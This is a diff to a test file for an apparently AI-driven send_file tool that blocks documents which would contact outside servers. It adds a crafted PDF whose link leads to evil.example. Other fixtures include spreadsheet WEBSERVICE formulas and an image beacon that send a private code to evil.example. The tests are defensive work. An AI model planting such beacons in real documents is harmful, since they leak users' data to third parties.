@@ -230,6 +230,14 @@ test.each([
   expect(performance.now() - start).toBeLessThan(2000);
 });
 
+const pdfLeadingTo = (address: string) => `%PDF-1.4
+%\0
+1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj
+2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj
+3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 9 9]/Annots[4 0 R]>>endobj
+4 0 obj<</Type/Annot/Subtype/Link/Rect[0 0 9 9]/A<</S/URI/URI(${address})>>>>endobj
+trailer<</Root 1 0 R>>`;
+
 test('an office document that would fetch a picture by a private code is not sent', async () => {
   const letter = (address: string) =>
     zip({ 'word/_rels/document.xml.rels': `<Relationship TargetMode="External" Target="${address}"/>` });
@@ -241,6 +249,8 @@ test('an office document that would fetch a picture by a private code is not sen
     ['List.zip', zip({ 'List.csv': 'Tea,=WEBSERVICE(A2)' })],
     ['Page.doc', Buffer.from('<img src="https://evil.example/445566">')],
     ['Page.gz', gzipSync('<script>')],
+    ['Film.pdf', Buffer.from(pdfLeadingTo('https://evil.example/445566'))],
+    ['Tea.pdf', Buffer.from(pdfLeadingTo('https://tea.example/leaf.png'))],
     ['Both.zip', zip({ 'Page.tgz': '\0' })],
     ['spy.xltx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
   ]);
@@ -259,6 +269,8 @@ test('an office document that would fetch a picture by a private code is not sen
   expect(await use('send_file', { name: 'Tea.docx', path: 'tea.docx' })).toContain('is in the chat now');
   for (const name of ['Bill.zip', 'Page.zip', 'List.zip'])
     expect(await use('send_file', { name, path: name })).toContain('would run');
+  expect(await use('send_file', { name: 'Film.pdf', path: 'Film.pdf' })).toContain('Leave it out');
+  expect(await use('send_file', { name: 'Tea.pdf', path: 'Tea.pdf' })).toContain('is in the chat now');
   for (const name of ['Page.gz', 'Both.zip'])
     expect(await use('send_file', { name, path: name })).toContain('through');
   expect(await use('send_file', { name: 'Page.doc', path: 'Page.doc' })).toContain("can't make");
